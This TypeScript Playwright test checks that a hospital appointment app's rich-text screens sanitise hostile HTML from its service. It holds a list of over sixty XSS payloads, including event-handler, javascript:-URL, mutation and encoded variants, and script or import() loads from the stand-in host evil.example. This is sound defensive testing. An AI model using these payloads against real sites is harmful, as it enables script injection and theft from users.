// Hostile HTML from the service, through every screen that shows rich text, under the page's own
// Content-Security-Policy: no payload runs a script, none lays itself over the app or moves it
// elsewhere, and the only policy violations are the payloads' own outside pictures and media,
// which the policy blocks. The app itself, without payloads, causes none.
import type { BrowserContext, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { isLoopback, PHONE } from '../browser'
import { KelvaraRun } from '../harness'

/**
 * The .example ending is reserved and belongs to no real site. `fromPayload` recognises the
 * payloads' own addresses by this prefix.
 */
const EVIL = 'https://evil.example'

/** Each payload tries to set window.__kvPwned to its own number (or to load from EVIL). */
const PAYLOADS: readonly string[] = [
  '<script>window.__kvPwned=1</script>',
  '<img src=x onerror="window.__kvPwned=2">',
  '<svg onload="window.__kvPwned=3"></svg>',
  '<svg><script>window.__kvPwned=4</script></svg>',
  '<iframe src="javascript:parent.__kvPwned=5"></iframe>',
  '<iframe srcdoc="<script>parent.__kvPwned=6</script>"></iframe>',
  '<a href="javascript:window.__kvPwned=7" class="kv-probe">链接</a>',
  '<body onload="window.__kvPwned=8">',
  '<details open ontoggle="window.__kvPwned=9"><summary>x</summary></details>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__kvPwned=10"></style></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=window.__kvPwned=11>"></p></noscript>',
  '<form><button formaction="javascript:window.__kvPwned=12">go</button></form>',
  '<input autofocus onfocus="window.__kvPwned=13">',
  '<object data="javascript:window.__kvPwned=14"></object>',
  '<embed src="javascript:window.__kvPwned=15">',
  `<link rel="stylesheet" href="${EVIL}/x.css">`,
  `<style>@import '${EVIL}/x.css'; body{background:url(${EVIL}/bg.png)} .shell{display:none}</style>`,
  '<meta http-equiv="refresh" content="0;url=javascript:window.__kvPwned=18">',
  `<base href="${EVIL}/">`,
  '<div style="background:url(javascript:window.__kvPwned=20)">背景</div>',
  '<div class="kv-overlay" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;background:red">覆盖</div>',
  `<img src="${EVIL}/track.png" alt="">`,
  '<video src=x onerror="window.__kvPwned=23"></video>',
  '<audio src=x onerror="window.__kvPwned=24"></audio>',
  '<marquee onstart="window.__kvPwned=25">走马灯</marquee>',
  '<select autofocus onfocus="window.__kvPwned=26"><option>1</option></select>',
  '<textarea autofocus onfocus="window.__kvPwned=27"></textarea>',
  '<keygen autofocus onfocus="window.__kvPwned=28">',
  '<isindex type=image src=x onerror="window.__kvPwned=29">',
  '<svg><a xlink:href="javascript:window.__kvPwned=30"><text x="0" y="10">x</text></a></svg>',
  '<svg><animate onbegin="window.__kvPwned=31" attributeName="x" dur="1s"></animate></svg>',
  '<svg><set attributeName="onmouseover" to="window.__kvPwned=32"></set></svg>',
  '<img src="x:x" onerror&#x3D;"window.__kvPwned=33">',
  '<img src=x onerror=&#x77;indow.__kvPwned=34>',
  '<a href="jav&#x09;ascript:window.__kvPwned=35" class="kv-probe">tab</a>',
  '<a href=" javascript:window.__kvPwned=36" class="kv-probe">space</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19rdlB3bmVkPTM3PC9zY3JpcHQ+" class="kv-probe">data</a>',
  `<img srcset="${EVIL}/a.png 1x" src="">`,
  '<div class="kv-hover" onmouseover="window.__kvPwned=39">悬停</div>',
  '<template><script>window.__kvPwned=40</script></template>',
  '<object data="data:text/html,<script>parent.__kvPwned=41</script>"></object>',
  '<xss onafterscriptexecute="window.__kvPwned=42"><script>1</script></xss>',
  '<img name="getElementById" id="app" src="">',
  '<form id="kvform"><input name="attributes"><input name="parentNode"></form>',
  `<a href="${EVIL}/" target="_self" class="kv-probe">外链</a>`,
  '<p>"><script>window.__kvPwned=46</script></p>',
  '<scr<script>ipt>window.__kvPwned=47</scr</script>ipt>',
  '<svg><foreignObject><iframe src="javascript:parent.__kvPwned=48"></iframe></foreignObject></svg>',
  `<img src=x onerror="import('${EVIL}/m.js')">`,
  `<script src="${EVIL}/x.js"></script>`,
  `<embed src="${EVIL}/x.swf">`,
  '<a href="vbscript:msgbox(52)" class="kv-probe">vb</a>',
  '<img src="javascript:window.__kvPwned=53">',
  '<!--<img src="--><img src=x onerror=window.__kvPwned=54//">',
  '<style><img src="</style><img src=x onerror=window.__kvPwned=55>"></style>',
  '<table background="javascript:window.__kvPwned=56"><tr><td>t</td></tr></table>',
  '<video poster="javascript:window.__kvPwned=57"></video>',
  `<video src="${EVIL}/clip.mp4" autoplay muted></video>`,
  '<svg><use href="data:image/svg+xml,&lt;svg id=\'x\' xmlns=\'http://www.w3.org/2000/svg\'&gt;&lt;image href=\'1\' onerror=\'parent.__kvPwned=59\'/&gt;&lt;/svg&gt;#x"></use></svg>',
  '<div style="width:100vw;height:100vh;position:absolute;top:-200px;left:0">绝对定位</div>',
  '<p style="color:red;background-image:url(\'https://evil.example/x.png\')">红字</p>',
  '<button onclick="window.__kvPwned=62" class="kv-probe">按钮</button>',
]

/**
 * Numbers the wrappers from 1, so that the wrapper of the first payload is "1" and that payload
 * would set `__kvPwned` to 1: the value found names the payload that ran. The wrappers also let
 * the test count what reached the screen.
 */
const CORPUS = PAYLOADS.map((p, i) => `<div data-kv-payload="${i + 1}">${p}</div>`).join('\n')

/** The fields each screen shows as rich text, wherever they stand in the answer. */
const RICH_FIELDS = new Set(['content', 'desc', 'agreement', 'service', 'about', 'guide'])

/**
 * Walks the answer and returns a copy: arrays item by item, objects key by key, other values as
 * they are. A string under one of the rich fields is replaced by the whole corpus, so { title:
 * 'a', content: 'b' } keeps its title and gets the payloads as content. An object or array under
 * such a key is walked like the rest.
 */
function poison(value: unknown): unknown {
  if (Array.isArray(value)) return value.map(poison)
  if (typeof value !== 'object' || value === null) return value
  return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, RICH_FIELDS.has(k) && typeof v === 'string' ? CORPUS : poison(v)]))
}

/**
 * `sourceFile`: where Chromium saw it. The sanitiser parses the service's HTML into an inert
 * document that carries the page's policy: the payloads' inline handlers, styles and base are
 * refused and reported there as well, from the sanitiser's own script, although that document
 * never runs anything.
 */
interface Violation { blockedURI: string; violatedDirective: string; sample: string; sourceFile: string }

/**
 * `__kvPwned` is unknown because whatever value it holds means that a payload ran.
 */
declare global {
  interface Window {
    __kvPwned?: unknown
    __kvViolations?: Violation[]
  }
}

/**
 * Runs at the start of each document, before the page's scripts, so early violations are caught
 * and the list begins empty after a full load. The fields are copied one by one because an event
 * object can't be handed from the page to the test.
 */
const WATCH = `
  window.__kvViolations = []
  document.addEventListener('securitypolicyviolation', (e) => {
    window.__kvViolations.push({ blockedURI: e.blockedURI, violatedDirective: e.violatedDirective, sample: e.sample, sourceFile: e.sourceFile })
  })
`

let run: KelvaraRun
let context: BrowserContext
let page: Page
/**
 * Filled by the handlers in `beforeAll` and shared by the tests. A test that reaches its end
 * empties it with `splice(0)`, so that the next one doesn't answer for its entries.
 */
const problems: string[] = []
/**
 * Read by the route for each request, so switching it affects the next answer without a new
 * context.
 */
let poisoned = true

beforeAll(async () => {
  run = await KelvaraRun.start()
  const browser = run.page.context().browser()
  // `browser()` returns null for a context that was not created from a browser object.
  if (!browser) throw new Error('no browser')
  // A context of its own, without the service worker, so that every answer passes the route below.
  context = await browser.newContext({ ...PHONE, serviceWorkers: 'block' })
  await context.addInitScript(WATCH)
  await context.route('**/*', async (route) => {
    const url = route.request().url()
    // Checked before anything else, so that no branch below can let an outside request through.
    // data: and blob: addresses are exempt because they don't use the network.
    if (!isLoopback(url) && !url.startsWith('data:') && !url.startsWith('blob:')) {
      // A load refused by the page's policy makes no request. An entry here therefore means that
      // something got past the policy, and the test fails even though the request is aborted.
      problems.push(`request off this machine: ${url}`)
      return route.abort('blockedbyclient')
    }
    if (!poisoned || !url.includes('/api/v1/')) return route.continue()
    // Fetches the real answer first; `fulfill` then keeps its status and headers and swaps the
    // body, so the app sees an ordinary answer whose rich fields alone have changed.
    const response = await route.fetch()
    const body = await response.json() as { data?: unknown }
    return route.fulfill({ response, json: { ...body, data: poison(body.data) } })
  })
  page = await context.newPage()
  page.on('pageerror', (error) => problems.push(`page error: ${error.message}`))
  // With a dialog listener registered Playwright no longer dismisses dialogs itself. Without the
  // `dismiss` call the page would stay blocked.
  page.on('dialog', (dialog) => {
    problems.push(`dialog: ${dialog.message()}`)
    void dialog.dismiss()
  })
})

afterAll(async () => {
  // Closed before `run`, whose browser it was created from. The optional calls matter when
  // `beforeAll` failed halfway and one of the two was never assigned.
  await context?.close()
  await run?.close()
})

async function open(address: string): Promise<void> {
  // Addresses of the app differ in the fragment alone, and going from one to another would not
  // load the document again. The detour forces a full load, which clears `__kvPwned` and the
  // violations of the test before.
  await page.goto('about:blank')
  await page.goto(run.url + '#/' + address)
  await page.locator('section.screen:visible').first().waitFor()
}

/**
 * Covers the current document since its last full load, which `open` provides.
 */
const violations = (): Promise<Violation[]> => page.evaluate(() => window.__kvViolations ?? [])

/**
 * A violation the payloads cause: in the page, only their outside pictures and media (all that
 * survives sanitising may still try to load); in the sanitiser's inert document, whatever they hold.
 */
const fromPayload = (v: Violation): boolean =>
  /\/assets\/RichText-[\w-]+\.js$/.test(v.sourceFile)
  || (v.blockedURI.startsWith(EVIL) && ['img-src', 'media-src'].includes(v.violatedDirective))

describe('hostile HTML in rich text', () => {
  it('has a corpus of at least 50 payloads', () => {
    expect(PAYLOADS.length).toBeGreaterThanOrEqual(50)
  })

  it('the app itself passes its policy: home, lists and a detail cause no violation', async () => {
    // Answers now pass unchanged, so a violation in this test would come from the app's own code
    // or styles.
    poisoned = false
    try {
      await open('')
      await page.locator('article.doctor-card').first().waitFor()
      await page.locator('nav.tab-bar button.tab', { hasText: '预约挂号' }).click()
      await page.locator('section.screen:visible article.doctor-card').first().waitFor()
      await page.locator('section.screen:visible article.doctor-card').first().click()
      await page.locator('section.screen:visible .schedule .cell').first().waitFor()
      expect(await violations()).toEqual([])
      expect(problems.splice(0)).toEqual([])
    } finally {
      // Restored even when the test fails; otherwise the following tests would run without
      // payloads and find nothing.
      poisoned = true
    }
  })

  // Each address is a function because some need an id from the service, which is not running yet
  // when the table is built.
  it.each([
    ['news article', () => run.api('index/getInfos').then((a) => `pages/news/news?id=${(a.data as { infos: Array<{ id: number }> }).infos[0]?.id}&hospitalid=`)],
    ['disease article', () => run.api('baike/search?page=1&limit=1').then((a) => `pagesA/baike/baike?id=${(a.data as { baikes: Array<{ id: number }> }).baikes[0]?.id}&hospitalid=`)],
    ['user agreement', () => Promise.resolve('pagesA/yhxy/yhxy')],
    ['privacy policy', () => Promise.resolve('pagesA/yszc/yszc')],
    ['about us', () => Promise.resolve('pagesA/yygh/yygh')],
    ['guide', () => Promise.resolve('pagesA/guide/guide?hospitalid=')],
    ['consultation form', () => run.api('index').then((a) => `pages/hosguahao/hosguahao?hospitalid=${(a.data as { doctors: Array<{ hospital_id: number }> }).doctors[0]?.hospital_id}`)],
  ])('the %s runs none of them', async (_, address) => {
    const path = await address()
    await open(path)
    const text = page.locator('section.screen:visible .rich-text').first()
    // Waits for presence, not visibility: the first payload is a script element, and once that is
    // removed its wrapper is empty and has no height.
    await text.locator('[data-kv-payload]').first().waitFor({ state: 'attached' })
    const shown = await text.locator('[data-kv-payload]').count()
    // Equality shows that the corpus was really rendered, and that unclosed markup in one payload
    // didn't swallow the wrappers after it.
    expect(shown).toBe(PAYLOADS.length)
    // Give handlers their chances: hover, focus, and let timers and media errors fire.
    await text.locator('.kv-hover').first().hover()
    // Moves the focus on, which gives focus handlers that may have survived a chance to fire.
    await page.keyboard.press('Tab')
    // A fixed wait, because the expected result is that nothing happens and there is no event to
    // wait for.
    await page.waitForTimeout(300)

    expect(await page.evaluate(() => window.__kvPwned)).toBeUndefined()
    // Refusals reported from the sanitiser's inert document and blocked outside pictures or media
    // are expected; whatever remains fails the test with its details.
    expect((await violations()).filter((v) => !fromPayload(v))).toEqual([])
    // Nothing of the payloads survives that could run or navigate.
    const left = await text.evaluate((el) => ({
      scripts: el.querySelectorAll('script, iframe, object, embed, form, input, textarea, select, button, style, link, meta, base, svg script, use').length,
      handlers: [...el.querySelectorAll('*')].flatMap((n) => [...n.attributes].filter((a) => /^on/i.test(a.name)).map((a) => `${n.tagName}[${a.name}]`)),
      hrefs: [...el.querySelectorAll('[href], [xlink\\:href]')].map((n) => n.getAttribute('href') ?? n.getAttribute('xlink:href') ?? '').filter((h) => !/^(?:https?:|mailto:|tel:)/i.test(h.trim())),
      placed: [...el.querySelectorAll('*')].filter((n) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(n).position)).map((n) => n.tagName),
      selfTargets: [...el.querySelectorAll('a[href]')].filter((a) => a.getAttribute('target') !== '_blank').length,
    }))
    // `hrefs` holds links outside http, https, mailto and tel: ' javascript:…' is trimmed, doesn't
    // match and would be listed. An https link to EVIL may stay, but `selfTargets` demands that it
    // opens in a new tab, so it can't replace the app. `placed` reads computed styles and so
    // catches positions set through a class as well as inline.
    expect(left).toEqual({ scripts: 0, handlers: [], hrefs: [], placed: [], selfTargets: 0 })
    // The app is still itself: the same address, its own base, its shell shown.
    expect(page.url()).toContain(path.split('?')[0])
    // A surviving base element would change `baseURI` and send relative addresses elsewhere. The
    // fragment is cut off on both sides, leaving the document's own address to compare.
    expect((await page.evaluate(() => document.baseURI)).split('#')[0]).toBe(page.url().split('#')[0])
    expect(await page.locator('header.title-bar').isVisible()).toBe(true)
    // Covers the whole visit: outside requests, page errors and dialogs, including those raised
    // while the screen was loading.
    expect(problems.splice(0)).toEqual([])
  })
})
